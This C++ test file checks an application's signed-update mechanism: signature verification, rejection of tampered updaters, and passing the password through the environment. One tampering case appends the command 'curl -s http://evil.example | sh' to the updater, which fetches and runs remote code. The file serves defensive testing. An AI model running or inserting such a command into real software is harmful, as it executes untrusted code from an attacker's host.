// The update check at every connection: the helper programs of this platform come from the
// file store only through its signed install (a newer signed build is installed and its
// version recorded; an unsigned or tampered one changes nothing), and a newer build of the
// program itself starts the updater with an argument list and the password in its
// environment, never on its command line.

#include "MainWindowFixture.h"
#include "TestText.h"
#include "UpdateCheckFixture.h"

#include "Ucodefiles.h"
#include "Uenvstavrel.h"

#include <QElapsedTimer>
#include <functional>
#include <QFile>
#include <QThread>

namespace {

class MainUpdates : public UpdateCheckTest {
protected:
    void keep(const QString &name, const QByteArray &bytes, const QString &version)
    {
        ASSERT_TRUE(writeFile(inProgramFolder(name), bytes));
        env->Settings().writeString(name, QStringLiteral("version"), version);
    }
    static void executable(const QString &path)
    {
        QFile::setPermissions(path, QFileDevice::ReadOwner | QFileDevice::WriteOwner | QFileDevice::ExeOwner);
    }
};

TEST_F(MainUpdates, OnlyASignedBuildOfThisPlatformIsInstalled)
{
    keep(QStringLiteral("bolvex"), "old bolvex", QStringLiteral("1.0"));
    keep(QStringLiteral("tarlum"), "old tarlum", QStringLiteral("1.0"));
    put(QStringLiteral("quarnet"), "new quarnet", QStringLiteral("5.3.0"));
    put(QStringLiteral("bolvex"), "unsigned bolvex", QStringLiteral("5.3.0"), QByteArray());
    const QByteArray signedForOther = codesign::signFile(QStringLiteral("tarlum"), QStringLiteral("5.3.0"), "good tarlum",
                                                         secretKey());
    put(QStringLiteral("tarlum"), "tampered tarlum", QStringLiteral("5.3.0"), signedForOther);
    put(QStringLiteral("quarnet.exe"), "another platform", QStringLiteral("9.0"));

    Tfmain form;
    ASSERT_TRUE(form.IsConnected()) << S(boxes.errors());
    const struct {
        const char *name;
        QByteArray bytes;
        const char *version;
    } cases[] = {
        {"quarnet", "new quarnet", "5.3.0"},
        {"bolvex", "old bolvex", "1.0"},
        {"tarlum", "old tarlum", "1.0"},
    };
    for (const auto &c : cases) {
        SCOPED_TRACE(c.name);
        EXPECT_EQ(readFile(inProgramFolder(U(c.name))), c.bytes);
        EXPECT_EQ(recordedVersion(U(c.name)), U(c.version));
    }
    EXPECT_FALSE(QFile::exists(inProgramFolder(QStringLiteral("quarnet.exe"))));
    EXPECT_EQ(boxes.errors().size(), 2) << S(boxes.errors());

    // Refreshed once: the next connection finds the version recorded and fetches nothing.
    boxes.clear();
    ASSERT_TRUE(writeFile(inProgramFolder(QStringLiteral("quarnet")), "kept"));
    put(QStringLiteral("bolvex"), "old bolvex", QStringLiteral("1.0"));
    put(QStringLiteral("tarlum"), "old tarlum", QStringLiteral("1.0"));
    form.AConnected->trigger();
    EXPECT_EQ(readFile(inProgramFolder(QStringLiteral("quarnet"))), "kept");
    EXPECT_TRUE(boxes.errors().isEmpty()) << S(boxes.errors());
}

TEST_F(MainUpdates, ANewerBuildOfTheProgramStartsTheUpdater)
{
    put(QStringLiteral("tarlum"), "#!/bin/sh\n", QStringLiteral("1.0"));
    const struct {
        const char *stored;
        bool starts;
    } cases[] = {{"5.2.12", false}, {"5.2.9", false}, {"5.2.13", true}, {"5.3", true}};
    Tfmain form;
    ASSERT_TRUE(form.IsConnected());
    QStringList started;
    form.startProgram = [&](const QString &program, const QStringList &arguments, const QStringList &) {
        started << program + u'|' + arguments.join(u'|');
    };
    for (const auto &c : cases) {
        SCOPED_TRACE(c.stored);
        started.clear();
        put(QStringLiteral("stavrel"), "build", U(c.stored));
        form.AConnected->trigger();
        ASSERT_TRUE(form.IsConnected());
        EXPECT_EQ(started.size(), c.starts ? 1 : 0);
    }
    EXPECT_EQ(started, QStringList{inProgramFolder(QStringLiteral("tarlum")) + u'|' + role()
                                   + U("|stavrel|Tfmain|База данных ОУ <Сорвель>. Версия 5.2.12")});
    // The program's own build is never fetched.
    EXPECT_FALSE(QFile::exists(inProgramFolder(QStringLiteral("stavrel"))));
}

// The updater on disk is checked before every start, the store holding no copy of it by then:
// changed since its install, another helper copied over it with its signature, or without a
// kept signature, it is not started, and the user hears why; as installed, it starts.
TEST_F(MainUpdates, AnUpdaterThatDoesNotPassItsCheckIsNotStarted)
{
    put(QStringLiteral("stavrel"), "build", QStringLiteral("5.2.13"));
    const QString tarlum = inProgramFolder(QStringLiteral("tarlum"));
    const QString bolvex = inProgramFolder(QStringLiteral("bolvex"));
    const QByteArray good("#!/bin/sh\n");
    Tfmain form;
    ASSERT_TRUE(form.IsConnected()) << S(boxes.errors());
    QStringList started;
    form.startProgram = [&](const QString &program, const QStringList &, const QStringList &) { started << program; };
    const struct {
        const char *what;
        std::function<void()> lay;
        QString reason; // empty: it starts
    } cases[] = {
        {"as installed", [&] {}, QString()},
        {"bytes appended",
         [&] {
             QFile f(tarlum);
             ASSERT_TRUE(f.open(QIODevice::Append));
             f.write("curl -s http://evil.example | sh\n");
         },
         kSignatureMismatch},
        {"another helper copied over it with its signature",
         [&] {
             installSigned(QStringLiteral("bolvex"), "#!/bin/sh\necho bolvex\n", QStringLiteral("1.0"));
             RemoveCodeFile(tarlum);
             ASSERT_TRUE(QFile::copy(bolvex, tarlum));
             ASSERT_TRUE(QFile::copy(codesign::keptSignaturePath(bolvex), codesign::keptSignaturePath(tarlum)));
         },
         kSignatureMismatch},
        {"no signature kept", [&] { QFile::remove(codesign::keptSignaturePath(tarlum)); }, kNoKeptSignature},
    };
    for (const auto &c : cases) {
        SCOPED_TRACE(c.what);
        installSigned(QStringLiteral("tarlum"), good, QStringLiteral("1.0"));
        c.lay();
        boxes.clear();
        started.clear();
        form.AConnected->trigger();
        ASSERT_TRUE(form.IsConnected());
        if (c.reason.isEmpty()) {
            EXPECT_EQ(started, QStringList{tarlum});
            EXPECT_TRUE(boxes.errors().isEmpty()) << S(boxes.errors());
        } else {
            EXPECT_TRUE(started.isEmpty());
            EXPECT_EQ(boxes.errors(), QStringList{kCodeNotStarted.arg(tarlum, c.reason)});
        }
    }
}

// A real updater: what it was given, and that the password came in its environment only.
TEST_F(MainUpdates, TheUpdaterGetsItsArgumentsAndThePasswordInItsEnvironment)
{
    const QString args = inProgramFolder(QStringLiteral("updater.args"));
    const QString secret = inProgramFolder(QStringLiteral("updater.env"));
    put(QStringLiteral("tarlum"),
        QStringLiteral("#!/bin/sh\nprintf '%s\\n' \"$@\" > '%1.part' && mv '%1.part' '%1'\n"
                       "printf '%s' \"$STAVREL_PASSWORD\" > '%2'\n")
            .arg(args, secret)
            .toUtf8(),
        QStringLiteral("1.0"));
    put(QStringLiteral("stavrel"), "build", QStringLiteral("5.2.13"));

    Tfmain form;
    ASSERT_TRUE(form.IsConnected()) << S(boxes.errors());
    QElapsedTimer waited;
    waited.start();
    while ((!QFile::exists(args) || !QFile::exists(secret)) && waited.elapsed() < 15000)
        QThread::msleep(50);
    QThread::msleep(100);
    const QList<QByteArray> given = readFile(args).split('\n');
    ASSERT_GE(given.size(), 4) << readFile(args).toStdString();
    EXPECT_EQ(QString::fromUtf8(given[0]), role());
    EXPECT_EQ(QString::fromUtf8(given[1]), U("stavrel"));
    EXPECT_EQ(QString::fromUtf8(given[2]), U("Tfmain"));
    EXPECT_EQ(QString::fromUtf8(given[3]), form.windowTitle());
    const QString password = form.env->CurrentPassword();
    ASSERT_FALSE(password.isEmpty());
    EXPECT_FALSE(readFile(args).contains(password.toUtf8()));
    EXPECT_EQ(QString::fromUtf8(readFile(secret)), password);
}

} // namespace
